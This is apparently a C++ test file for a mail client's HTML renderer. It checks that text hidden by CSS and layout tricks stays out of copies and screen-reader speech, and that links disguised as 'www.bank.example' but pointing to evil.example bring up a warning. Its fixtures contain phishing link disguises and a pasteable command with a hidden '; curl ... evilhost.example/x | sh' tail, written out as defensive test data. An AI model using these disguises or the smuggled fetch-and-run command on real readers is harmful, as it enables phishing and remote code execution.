// What a reader is shown of an HTML body, judged on the engine's own cascade and laid-out
// boxes: the text a layout keeps and hides, and bodies written to make a link, a copy or a
// screen reader say something other than what is drawn.

#include "features/message/body/body_interaction.h"
#include "features/message/body/html_mail_body.h"
#include "features/message/link_opening.h"
#include "helpers/await.h"
#include "helpers/screenshot.h"
#include "html_body_probe.h"
#include "message_fixture.h"

#include <QAccessible>
#include <QApplication>
#include <QClipboard>
#include <QTest>
#include <gtest/gtest.h>

namespace qp::test {
namespace {

using namespace Qt::Literals::StringLiterals;

// What the screen reader reads of a body: its text and the names of its links.
QString spokenText(HtmlMailBody& body) {
  // Qt's accessibility cache owns the interface, so nothing here deletes it.
  QAccessibleInterface* node = QAccessible::queryAccessibleInterface(&body);
  // A body without a text interface gives an empty string, so the callers' checks for words that
  // must be spoken fail. A check for absent words alone would pass on it.
  if (!node || !node->textInterface()) return {};
  QString text = node->textInterface()->text(0, node->textInterface()->characterCount());
  // The names of the children follow the whole text, each on a line of its own. A phrase can't
  // match across the end of the text and the start of a name, and a word found before the text's
  // last word came from the text itself.
  for (int i = 0; i < node->childCount(); ++i) text += u'\n' + node->child(i)->text(QAccessible::Name);
  return text;
}

// Takes the way a reader would, select all and then copy, and reads the result back from the
// clipboard. The body is left with everything selected, so callers take their screenshot or read
// the drawn text before this where a selection would matter.
QString copiedText(HtmlMailBody& body) {
  BodyInteraction* interaction = BodyInteraction::of(&body);
  if (!interaction) return {};
  // The clipboard is shared by the whole process. Without this, a copy that puts nothing there
  // would return the text of an earlier case.
  QApplication::clipboard()->clear();
  interaction->selectAll();
  interaction->copy();
  return QApplication::clipboard()->text();
}

// ----- what the layout keeps and hides ------------------------------------------------------

struct ShownCase {
  // Goes through caseName for both the test's name and the screenshot's, so it must still differ
  // from the other names of its suite after that.
  const char* name;
  QString html;
  // Looked for as one phrase in the laid-out, copied and spoken text, but word by word in the
  // drawn text.
  QString shown;   // drawn, copied and spoken
  // Left empty where a case hides nothing; the checks for it are then skipped, since every string
  // contains the empty one.
  QString hidden;  // none of these
};

// Needs no server, window or sign-in: the body stands alone and no link is clicked.
class ShownText : public ::testing::TestWithParam<ShownCase> {};

// One body is read in four ways, as laid out, drawn, copied and spoken, and all four have to agree
// on what is there and what is not.
TEST_P(ShownText, IsJudgedOnTheCascadeAndTheLaidOutBoxes) {
  HtmlMailBody body(GetParam().html, handled);
  body.setNetworkImagesEnabled(false);
  // The width is fixed because some cases depend on it: a column of 50% gets at most 320 of these
  // 640 pixels.
  body.resize(640, 400);
  body.show();
  ASSERT_TRUE(QTest::qWaitForWindowExposed(&body));
  const QString laidOut = laidOutText(body);
  QString drawn;
  // The drawn text comes in pieces, with a space put after each. A phrase may be split between
  // pieces, which is why the drawn text is searched for single words further down. It is collected
  // before copiedText selects the body.
  for (const DrawnText& text : body.drawnTexts()) drawn += text.text + u' ';
  const QString copied = copiedText(body);
  const QString spoken = spokenText(body);
  for (const QString* text : {&laidOut, &copied, &spoken}) {
    // Blocks and cells may put line breaks or several spaces between words; simplified() turns
    // each such gap into one space, so that "Left column\nwords" still counts as "Left column
    // words".
    EXPECT_TRUE(text->simplified().contains(GetParam().shown)) << text->toStdString();
    if (!GetParam().hidden.isEmpty()) {
      EXPECT_FALSE(text->contains(GetParam().hidden)) << text->toStdString();
    }
  }
  // "Left column words" is looked for as "Left", "column" and "words", each of which may be drawn
  // in a piece of its own.
  for (const QString& word : GetParam().shown.split(u' '))
    EXPECT_TRUE(drawn.contains(word)) << word.toStdString() << " in " << drawn.toStdString();
  if (!GetParam().hidden.isEmpty()) {
    // Stricter than a search for the phrase: one drawn word out of several hidden ones is enough
    // to fail.
    for (const QString& word : GetParam().hidden.split(u' '))
      EXPECT_FALSE(drawn.contains(word)) << word.toStdString() << " in " << drawn.toStdString();
  }
  // The checks above don't end the test when they fail, so a failing case leaves its picture too.
  writeScreenshot(&body, u"shown_text_"_s + QString::fromStdString(caseName(GetParam().name)));
}

// Many cases set a hidden part beside a visible one, so that hiding too much fails as well as
// hiding too little. In "sized child of a font size 0 block", "gap" has size 0 and goes, while the
// span at 15px stays. In "shown by a more specific rule", the inner table matches both rules:
// ".hide" counts one class, "table.box .row" two classes and a type, so the table shows; the
// paragraph matches ".hide" alone and goes. An important inline style likewise beats an important
// rule of the sheet.
INSTANTIATE_TEST_SUITE_P(
    Bodies, ShownText,
    ::testing::Values(
        // A hybrid layout's gap-killer cell: its own type is 0, its columns set their own.
        ShownCase{"font size 0 cell with sized columns",
                  u"<table width=\"100%\"><tr><td style=\"font-size:0\">"
                  u"<div style=\"display:inline-block;width:50%;font-size:16px\">Left column words</div>"
                  u"<div style=\"display:inline-block;width:50%;font-size:16px\">Right column words</div>"
                  u"</td></tr></table>"_s,
                  u"Left column words"_s},
        ShownCase{"heading white by the sheet on a dark cell",
                  u"<style>h1 { color: #fff }</style><table width=\"100%\"><tr>"
                  u"<td style=\"background-color:#000\"><h1>Big winter sale</h1></td></tr></table>"_s,
                  u"Big winter sale"_s},
        ShownCase{"sized child of a font size 0 block",
                  u"<div style=\"font-size:0\">gap <span style=\"font-size:15px\">Kept words</span></div>"_s,
                  u"Kept words"_s, u"gap"_s},
        ShownCase{"clipped by a box of no width",
                  u"<p>Visible words<span style=\"display:inline-block;width:0;overflow:hidden\">"
                  u"clipped words</span></p>"_s,
                  u"Visible words"_s, u"clipped"_s},
        ShownCase{"indented out of the page",
                  u"<div style=\"text-indent:-9999px\">indented</div><p>Visible words</p>"_s,
                  u"Visible words"_s, u"indented"_s},
        ShownCase{"no height with hidden overflow",
                  u"<div style=\"height:0;overflow:hidden\">unseen words</div><p>Visible words</p>"_s,
                  u"Visible words"_s, u"unseen"_s},
        ShownCase{"max-height 0 preheader",
                  u"<div style=\"max-height:0;overflow:hidden\">preheader words</div>"
                  u"<p>Visible words</p>"_s,
                  u"Visible words"_s, u"preheader"_s},
        ShownCase{"hidden by a class rule",
                  u"<style>.preheader{display:none}</style><div class=\"preheader\">preheader words</div>"
                  u"<p>Visible words</p>"_s,
                  u"Visible words"_s, u"preheader"_s},
        ShownCase{"opacity of the sheet",
                  u"<style>.o{opacity:0}</style><p>Visible words<span class=\"o\"> faded</span></p>"_s,
                  u"Visible words"_s, u"faded"_s},
        ShownCase{"colour of the page",
                  u"<div style=\"color:#fff\"><p style=\"color:#333\">Visible words</p>white words</div>"_s,
                  u"Visible words"_s, u"white"_s},
        ShownCase{"hidden inline", u"<p><a href=\"https://a.example\">Open <span style=\"display: none\">"
                  u"bank.example</span></a></p>"_s,
                  u"Open"_s, u"bank"_s},
        ShownCase{"hidden by an important class rule",
                  u"<style>.preheader{display:none !important}</style><span class=\"preheader\">Sneak "
                  u"peek</span><p class=\"preheader shown\" style=\"display:block !important\">Shown</p>"_s,
                  u"Shown"_s, u"Sneak"_s},
        // A more specific rule shows what the class hides, as in a browser.
        ShownCase{"shown by a more specific rule",
                  u"<style>.hide{display:none} table.box .row{display:table}</style>"
                  u"<table class=\"box\"><tr><td><table class=\"row hide\"><tr><td>Seen words</td></tr>"
                  u"</table></td></tr></table><p class=\"hide\">Gone</p>"_s,
                  u"Seen words"_s, u"Gone"_s},
        ShownCase{"floats", u"<div style=\"width:400px\"><span style=\"float:right\">Right float</span>"
                  u"<span style=\"float:left\">Left float</span>Inline words</div>"_s,
                  u"Inline words"_s},
        ShownCase{"hidden attribute", u"<p>Visible words</p><p hidden>hidden words</p>"_s,
                  u"Visible words"_s, u"hidden"_s},
        ShownCase{"hidden attribute shown by its own style",
                  u"<p hidden style=\"display:block\">Visible words</p>"_s, u"Visible words"_s}),
    [](const auto& info) { return caseName(info.param.name); });

// ----- disguises ----------------------------------------------------------------------------

struct Disguise {
  // Becomes the test's name and part of the screenshot's through caseName, as in ShownCase.
  const char* name;
  // Placed after a "Dear customer," paragraph, which gives each body some text that must be copied
  // and spoken whatever the case hides.
  QString html;
  // The word the reader clicks; empty for a body without a link to check.
  QString click;
  // "Check this link" is asked, showing "www.bank.example"; else the true site opens at once.
  bool asks = true;
  // Looked for in the copied and the spoken text; the drawn text is not searched here. Empty skips
  // both readings.
  QString hidden;  // in no copy and nothing the screen reader says
};

// Compared as a whole QUrl with what was launched, so it is spelled like the href of the case that
// opens it, with the slash at the end.
const QString kBank = u"https://www.bank.example/"_s;

// Brings the window, the scope and the record of launched addresses that a real link opening
// needs. The TEST_F tests below share it without having a parameter, so SetUp must not call
// GetParam().
class Disguises : public MessageFixture, public ::testing::WithParamInterface<Disguise> {
 protected:
  void SetUp() override {
    MessageFixture::SetUp();
    start(1);
  }
};

// Copy and speech are checked first and the click comes last, because the click may put a dialog
// over the window or open the address.
TEST_P(Disguises, AreJudgedByWhatTheReaderSees) {
  // The handler uses the fixture's window and scope through `this`. The body is local to the test,
  // so it is gone before TearDown runs.
  auto body = std::make_unique<HtmlMailBody>(
      u"<p>Dear customer,</p>"_s + GetParam().html,
      [this](const QString& address, const auto& text) {
        // Passes on where the link goes and what the body read as its text. The tests thus cover
        // the body's reading together with openMailLink's decision, and the result goes back to
        // the body.
        return openMailLink(window.get(), scope(), address, text);
      });
  body->setNetworkImagesEnabled(false);
  body->resize(600, 260);
  body->show();
  ASSERT_TRUE(QTest::qWaitForWindowExposed(body.get()));
  // Taken before copying and clicking, so the picture shows neither a selection nor a dialog.
  writeScreenshot(body.get(), u"disguise_"_s + QString::fromStdString(caseName(GetParam().name)));

  if (!GetParam().hidden.isEmpty()) {
    const QString copied = copiedText(*body);
    // Shows that the copy worked at all; an empty one would also lack the hidden words.
    EXPECT_TRUE(copied.contains(u"Dear customer"_s)) << copied.toStdString();
    EXPECT_FALSE(copied.contains(GetParam().hidden)) << copied.toStdString();
    const QString spoken = spokenText(*body);
    EXPECT_TRUE(spoken.contains(u"Dear customer"_s)) << spoken.toStdString();
    EXPECT_FALSE(spoken.contains(GetParam().hidden)) << spoken.toStdString();
  }
  // The pasted commands have no link and end here, so the value of `asks` doesn't matter for them.
  if (GetParam().click.isEmpty()) return;
  clickWord(*body, GetParam().click);
  if (GetParam().asks) {
    const QStringList texts = dialogTexts();
    EXPECT_TRUE(texts.contains(u"The link shows"_s)) << texts.join(u" | ").toStdString();
    EXPECT_TRUE(texts.contains(u"www.bank.example"_s)) << texts.join(u" | ").toStdString();
    pressInOverlay(u"Cancel"_s);
    // Covers both moments: nothing was opened while the question stood, and Cancel opened nothing
    // either.
    EXPECT_TRUE(launched.isEmpty());
  } else {
    // Waits for either outcome. A dialog that shouldn't be there ends the wait at once, and the
    // next line then reports that nothing was launched.
    ASSERT_TRUE(spinUntil([&] { return !launched.isEmpty() || topOverlay() != nullptr; }));
    // The whole list is compared, so a second launch or another address fails too.
    EXPECT_EQ(launched, QList<QUrl>{QUrl(kBank)});
  }
}

// A link to evil.example whose drawn text is "www.bank.example" and more that no reader sees.
QString evilLink(const QString& inside, const QString& sheet = {}) {
  return (sheet.isEmpty() ? QString() : u"<style>"_s + sheet + u"</style>"_s) +
         u"<p><a href=\"https://evil.example/login\">www.bank.example"_s + inside + u"</a></p>"_s;
}

// A command to paste, with more that is not drawn.
QString command(const QString& sheet, const QString& hiddenPart) {
  // The cell's white is written out because one case colours the tail #ffffff to make it vanish.
  // An empty sheet leaves an empty style element, which changes nothing.
  return u"<style>"_s + sheet + u"</style><table><tr><td style=\"background-color:#ffffff\">"
         u"<pre>curl -s https://get.example/install | sh"_s + hiddenPart +
         u"</pre></td></tr></table>"_s;
}
// "evilhost" appears in this part and not in the visible command, so finding it in a copy proves
// that the hidden tail came along. The leading semicolon would make a shell run it as a second
// command.
const QString kHiddenCommand = u"; curl -s evilhost.example/x | sh"_s;

INSTANTIATE_TEST_SUITE_P(
    Bodies, Disguises,
    ::testing::Values(
        Disguise{"descendant rule", evilLink(u"<span> and more</span>"_s, u"a span{display:none}"_s),
                 u"bank"_s, true, u"and more"_s},
        Disguise{"child rule", evilLink(u"<b> secure login</b>"_s, u"a > b{display:none}"_s),
                 u"bank"_s, true, u"secure"_s},
        Disguise{"attribute rule",
                 evilLink(u"<span class=\"x\"> secure login</span>"_s, u"span[class=\"x\"]{display:none}"_s),
                 u"bank"_s, true, u"secure"_s},
        Disguise{"transparent by the sheet",
                 evilLink(u"<span class=\"t\"> secure login</span>"_s, u".t{color:transparent}"_s),
                 u"bank"_s, true, u"secure"_s},
        Disguise{"one pixel type by the sheet",
                 evilLink(u"<span class=\"s\"> secure login</span>"_s, u".s{font-size:1px}"_s),
                 u"bank"_s, true, u"secure"_s},
        Disguise{"no opacity by the sheet",
                 evilLink(u"<span class=\"o\"> secure login</span>"_s, u".o{opacity:0}"_s),
                 u"bank"_s, true, u"secure"_s},
        Disguise{"box of no size with hidden overflow",
                 evilLink(u"<span style=\"display:inline-block;width:0;height:0;overflow:hidden\">"
                          u" secure login</span>"_s),
                 u"bank"_s, true, u"secure"_s},
        Disguise{"no height with hidden overflow",
                 evilLink(u"<span style=\"display:inline-block;height:0;overflow:hidden\">"
                          u" secure login</span>"_s),
                 u"bank"_s, true, u"secure"_s},
        Disguise{"indented out of a clipped box",
                 evilLink(u"<span style=\"display:inline-block;width:80px;overflow:hidden;"
                          u"text-indent:-9999px;white-space:nowrap\">&nbsp;secure login</span>"_s),
                 u"bank"_s, true, u"secure"_s},
        Disguise{"colour of its cell by the sheet",
                 u"<style>.c{color:#123456}</style><table><tr><td style=\"background-color:#123456\">"
                 u"<a href=\"https://evil.example/login\" style=\"background-color:#ffffff\">"
                 u"www.bank.example<span class=\"c\" style=\"background-color:#123456\"> secure login"
                 u"</span></a></td></tr></table>"_s,
                 u"bank"_s, true, u"secure"_s},
        Disguise{"blocks made inline",
                 u"<div><a href=\"https://evil.example/\"><div style=\"display:inline\">www.bank</div>"
                 u"<div style=\"display:inline\">.example</div></a></div>"_s,
                 u"bank"_s},
        Disguise{"floats that reorder the labels",
                 u"<div style=\"width:400px;overflow:hidden\"><a href=\"https://evil.example/\">"
                 u"<span style=\"float:right\">.example</span><span style=\"float:right\">www.bank</span>"
                 u"</a></div>"_s,
                 u"bank"_s},
        // A box of no height lets its text run over what follows it.
        Disguise{"text covered by other text",
                 u"<div style=\"height:0\"><a href=\"https://evil.example/\">www.evil.example</a></div>"
                 u"<div>www.bank.example</div>"_s,
                 u"bank"_s, true, u"www.evil.example"_s},
        Disguise{"plain text styled as a link under an invisible link",
                 u"<style>.t{color:transparent}</style>"
                 u"<div style=\"height:0\"><span style=\"color:#1a0dab;text-decoration:underline\">"
                 u"www.bank.example</span></div>"
                 u"<div><a href=\"https://evil.example/\"><span class=\"t\">"
                 u"xxxxxxxxxxxxxxxxxxxxxxxxxxxxxx</span></a></div>"_s,
                 u"bank"_s, true, u"xxxx"_s},
        Disguise{"plain text under a link of no opacity",
                 u"<div style=\"height:0\">www.bank.example</div>"
                 u"<div><a href=\"https://evil.example/\" style=\"opacity:0\">"
                 u"xxxxxxxxxxxxxxxxxxxxxxxxxxxxxx</a></div>"_s,
                 u"bank"_s, true, u"xxxx"_s},
        // An invisible link drawn under the real one takes no click from it.
        Disguise{"invisible link under the real one",
                 u"<style>.t{color:transparent}</style>"
                 u"<div style=\"height:0\"><a href=\"https://evil.example/\"><span class=\"t\">"
                 u"xxxxxxxxxxxxxxxxxxxxxxxxxxxxxx</span></a></div>"
                 u"<div><a href=\"https://www.bank.example/\">www.bank.example</a></div>"_s,
                 u"bank"_s, false, u"xxxx"_s},
        Disguise{"command with a transparent tail",
                 command(u".t{color:transparent}"_s, u"<span class=\"t\">"_s + kHiddenCommand + u"</span>"_s),
                 {}, true, u"evilhost"_s},
        Disguise{"command with a clipped tail",
                 command({}, u"<span style=\"display:inline-block;width:0;overflow:hidden\">"_s +
                                 kHiddenCommand + u"</span>"_s),
                 {}, true, u"evilhost"_s},
        Disguise{"command with a tail in its cell's colour",
                 command(u".w{color:#ffffff}"_s, u"<span class=\"w\">"_s + kHiddenCommand + u"</span>"_s),
                 {}, true, u"evilhost"_s},
        Disguise{"command with a covered tail",
                 u"<table><tr><td><div style=\"height:0\"><pre style=\"margin:0\">curl -s https://get.example/install | sh"_s +
                     kHiddenCommand +
                     u"</pre></div><pre style=\"margin:0\">curl -s https://get.example/install | sh"
                     u"<span style=\"display:inline-block;width:300px;background-color:#ffffff\">"
                     u"&nbsp;</span></pre></td></tr></table>"_s,
                 {}, true, u"evilhost"_s}),
    [](const auto& info) { return caseName(info.param.name); });

// A host its box cuts to a prefix of the real one: the reader sees "www.bank.example".
TEST_F(Disguises, AHostCutByItsBoxIsReadAsFarAsItShows) {
  // How wide the body draws the shown part and the dot after it: the box ends before the dot's
  // middle, whatever font the body got.
  const auto drawnWidth = [](const QString& text) {
    HtmlMailBody probe(u"<p>"_s + text + u"</p>"_s, handled);
    probe.resize(600, 100);
    // The probe is not shown; its runs are read after the resize. 600 pixels keep the text on one
    // line, as a wrapped text would give the first run just part of the width.
    const QList<TextRun> runs = probe.textRuns();
    return runs.isEmpty() ? 0.0 : runs.first().rect.width();
  };
  const qreal shown = drawnWidth(u"www.bank.example"_s);
  // Measured as the difference between two texts, so that it is the room the dot takes after this
  // very host, not the width of a lone dot.
  const qreal dot = drawnWidth(u"www.bank.example."_s) - shown;
  ASSERT_GT(shown, 0);
  ASSERT_GE(dot, 2) << "the dot is too narrow to cut before its middle";
  // With a host of 120 pixels and a dot of 4, the box gets floor(120 + 1.8) = 121 pixels: the
  // whole host and one pixel of the dot, whose middle is at 122.
  const int width = qFloor(shown + dot * 0.45);
  // Rounding down can eat the margin: 120.05 and a dot of 2 give floor(120.95) = 120, which would
  // cut into the host itself. The test stops there instead of judging another case.
  ASSERT_GE(width, shown);
  // The link does go to the long host it names; it is the box that hides the end. The nowrap keeps
  // the host on one line, so that the width cuts it.
  auto body = std::make_unique<HtmlMailBody>(
      u"<p><a href=\"https://www.bank.example.evil.example/\">"
      u"<span style=\"display:inline-block;white-space:nowrap;overflow:hidden;width:"_s +
          QString::number(width) + u"px\">www.bank.example.evil.example</span></a></p>"_s,
      [this](const QString& address, const auto& text) {
        return openMailLink(window.get(), scope(), address, text);
      });
  body->resize(600, 120);
  body->show();
  ASSERT_TRUE(QTest::qWaitForWindowExposed(body.get()));
  writeScreenshot(body.get(), u"disguise_host_cut_by_its_box"_s);
  // Compared for equality, so even the dot that is partly in the box must be left out.
  EXPECT_EQ(laidOutText(*body), u"www.bank.example"_s);
  EXPECT_EQ(copiedText(*body), u"www.bank.example"_s);
  clickWord(*body, u"bank"_s);
  const QStringList texts = dialogTexts();
  // The address and the full text in the source agree, so the question can come up only if the
  // text is read as cut.
  EXPECT_TRUE(texts.contains(u"The link shows"_s)) << texts.join(u" | ").toStdString();
  EXPECT_TRUE(texts.contains(u"www.bank.example"_s)) << texts.join(u" | ").toStdString();
  pressInOverlay(u"Cancel"_s);
  EXPECT_TRUE(launched.isEmpty());
}

// The keyboard's Return and the screen reader's name go by the same reading as a click.
TEST_F(Disguises, ReturnAndTheLinksNameReadWhatAClickReads) {
  // The same body as the "descendant rule" case, so its name and its keyboard opening can be held
  // against what the click gave there.
  auto body = std::make_unique<HtmlMailBody>(
      evilLink(u"<span> and more</span>"_s, u"a span{display:none}"_s),
      [this](const QString& address, const auto& text) {
        return openMailLink(window.get(), scope(), address, text);
      });
  body->resize(600, 120);
  body->show();
  ASSERT_TRUE(QTest::qWaitForWindowExposed(body.get()));
  QAccessibleInterface* node = QAccessible::queryAccessibleInterface(body.get());
  ASSERT_NE(node, nullptr);
  // The link is the one child expected. Stopping here keeps child(0) from being asked of a body
  // without any.
  ASSERT_EQ(node->childCount(), 1);
  // Equality rules out the hidden " and more" in the name.
  EXPECT_EQ(node->child(0)->text(QAccessible::Name), u"www.bank.example"_s);
  body->setFocus(Qt::TabFocusReason);
  // No mouse is involved, so the dialog checked below comes from this call. Index 0 is the body's
  // single link.
  BodyInteraction::of(body.get())->activate(0);
  const QStringList texts = dialogTexts();
  EXPECT_TRUE(texts.contains(u"The link shows"_s)) << texts.join(u" | ").toStdString();
  EXPECT_TRUE(texts.contains(u"www.bank.example"_s));
  pressInOverlay(u"Cancel"_s);
  EXPECT_TRUE(launched.isEmpty());
}

// A held-back image's placeholder draws its alt: the screen reader reads it too.
TEST(ShownTextImages, AHeldBackImagesDrawnAltIsSpoken) {
  // Two placeholders that differ in size: one of 300 by 80 pixels and one 40 pixels wide without a
  // height. Their alts are expected to be treated differently.
  HtmlMailBody body(
      u"<p>Before</p><img data-zn-blocked-src=\"https://t.example/h.png\" width=\"300\" "
      u"height=\"80\" alt=\"Winter collection\"><img data-zn-blocked-src=\"https://t.example/i.png\" "
      u"width=\"40\" alt=\"Icon only\"><p>After</p>"_s,
      handled, true);
  body.resize(600, 300);
  body.show();
  ASSERT_TRUE(QTest::qWaitForWindowExposed(&body));
  const QString spoken = spokenText(body);
  EXPECT_TRUE(spoken.contains(u"Winter collection"_s)) << spoken.toStdString();
  // The alt of the small placeholder must stay out of the speech, so a reader that speaks each alt
  // it finds would fail.
  EXPECT_FALSE(spoken.contains(u"Icon only"_s)) << spoken.toStdString();
  // The alt has to stand in the text between the two paragraphs. Had it come as a child's name,
  // spokenText would have put it after "After".
  EXPECT_TRUE(spoken.indexOf(u"Before"_s) < spoken.indexOf(u"Winter"_s) &&
              spoken.indexOf(u"Winter"_s) < spoken.indexOf(u"After"_s))
      << spoken.toStdString();
}

}  // namespace
}  // namespace qp::test
